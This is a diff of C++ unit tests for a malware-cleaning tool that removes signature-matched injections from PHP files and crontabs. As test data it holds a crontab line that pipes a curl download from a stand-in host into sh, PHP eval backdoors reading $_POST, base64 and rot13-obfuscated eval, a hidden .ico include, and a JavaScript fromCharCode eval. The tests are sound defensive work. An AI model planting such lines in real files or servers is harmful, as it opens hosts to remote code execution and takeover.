+    in += "X;\n";
+    for (int i = 0; i < N; ++i) in += "MA/**/";
+    in += "b;\n";
+    std::vector<CleanSignature> sigs;
+    sigs.push_back(sig("S", 0, "(?:MA)+b"));
+    auto out = run(in, sigs);
+    EXPECT_TRUE(out.uncleanable);
+    EXPECT_TRUE(out.matches.empty());
+    EXPECT_EQ(out.content, in);
+}
+
+TEST(CleanContent, CrontabMatchesRemoveWholeLines) {
+    std::vector<CleanSignature> sigs;
+    sigs.push_back(sig("CRON", 0, R"(curl -s http://\S+ \| sh\n?)"));
+    const std::string in = "MAILTO=a\n*/5 * * * * curl -s http://x.example/a | sh\n0 3 * * * /usr/bin/backup\n";
+    auto out = run(in, sigs, "/var/spool/cron/crontabs/bob", false, true);
+    EXPECT_EQ(out.content, "MAILTO=a\n0 3 * * * /usr/bin/backup\n");
+    EXPECT_EQ(out.matches, names({{"CRON", false, 0}}));
+}
+
+TEST(CleanContent, DeobfuscatedAndGotoViewsNeedTheFlag) {
+    const std::string in = "<?php $z = str_rot13('riny'); $z($_POST['x']); goto a; a: goto b; b: goto c; c: echo 1;";
+    std::vector<CleanSignature> sigs;
+    sigs.push_back(sig("S", 0, R"(eval\(\$_POST\['x'\]\);)"));
+    int calls = 0;
+    auto settings = fake_views("<?php eval($_POST['x']); echo 1;", [](std::string_view t) { return std::string(t); },
+                               &calls);
+    auto out = run(in, sigs, "/x.php", false, false, settings);
+    EXPECT_EQ(calls, 0);
+    EXPECT_EQ(out.content, in);
+
+    // With the flag, the file becomes the deobfuscated source with the match cut.
+    out = run(in, sigs, "/x.php", true, false, settings);
+    EXPECT_GT(calls, 0);
+    EXPECT_EQ(out.content, "<?php  echo 1;");
+    EXPECT_EQ(out.matches, names({{"S", false, 0}}));
+}
+
+TEST(CleanContent, GotoViewMatchCoveringHalfTheCodeCondemnsTheContent) {
+    const std::string in = "<?php goto a; b: evil(); goto c; a: goto b; c: echo 1;";
+    std::vector<CleanSignature> sigs;
+    sigs.push_back(sig("S", 0, R"(evil\(\);\s*echo 1;)"));
+    auto settings = fake_views(std::nullopt, [](std::string_view) { return std::string("<?php evil(); echo 1;"); });
+    auto out = run(in, sigs, "/x.php", true, false, settings);
+    EXPECT_FALSE(out.content);
+    EXPECT_EQ(out.matches, names({{"S", true, 0}}));
+}
+
+// ---------------------------------------------------------------------------
+// The repository's own signatures on real-looking files
+
+namespace {
+
+std::string fixture(const std::string& name) {
+    auto bytes = utils::read_file(std::string(MALVORN_SOURCE_DIR) + "/tests/fixtures/remedor/clean/" + name);
+    EXPECT_TRUE(bytes) << name;
+    return bytes ? *bytes : std::string();
+}
+
+}  // namespace
+
+TEST(CleanContentWithBuiltInSignatures, InjectedCodeIsCutAndTheBenignFileComesBackExactly) {
+    auto set = remedor::signatures::load_signatures(std::string(MALVORN_BINARY_DIR) + "/felmark2.db", false);
+    ASSERT_TRUE(set) << set.error().chain();
+    const std::string benign = fixture("benign.php");
+    ASSERT_FALSE(benign.empty());
+    const size_t second_line = benign.find('\n') + 1;
+    const std::string blob(160, 'A');
+    struct Case {
+        std::string name;
+        std::string infected;
+        std::string signature;
+    };
+    const std::vector<Case> cases = {
+        {"eval block before the file", "<?php eval(base64_decode('" + blob + "')); ?>\n" + benign,
+         "KST-INJ-1001-php.eval.base64.block"},
+        {"backdoor block before the file", "<?php @eval($_POST['x']); ?>\n" + benign,
+         "KST-BKD-1010-php.bkdr.request.block"},
+        {"ico include as a line", benign.substr(0, second_line) + "@include \"\\057tmp\\057.x\\056ico\";\n" +
+                                      benign.substr(second_line),
+         "KST-INJ-1021-php.include.ico"},
+        {"script after the file", benign + "<script>eval(String.fromCharCode(" + [] {
+             std::string codes = "97";
+             for (int i = 0; i < 24; ++i) codes += ",97";
+             return codes;
+         }() + "));</script>\n",
+         "KST-INJ-2001-js.script.fromcharcode"},
+    };
+    for (const auto& c : cases) {
+        auto out = clean_content(c.infected, "/var/www/site/wp-content/plugins/p/p.php", set->signatures, false, false);
+        ASSERT_TRUE(out.content) << c.name;
+        EXPECT_EQ(*out.content, benign) << c.name;
+        ASSERT_EQ(out.matches.size(), 1u) << c.name;
+        EXPECT_EQ(out.matches[0].name, c.signature) << c.name;
+        EXPECT_FALSE(out.uncleanable) << c.name;
+    }
+    auto clean = clean_content(benign, "/var/www/site/p.php", set->signatures, false, false);
+    EXPECT_TRUE(clean.matches.empty());
+    EXPECT_EQ(clean.content, benign);
+}
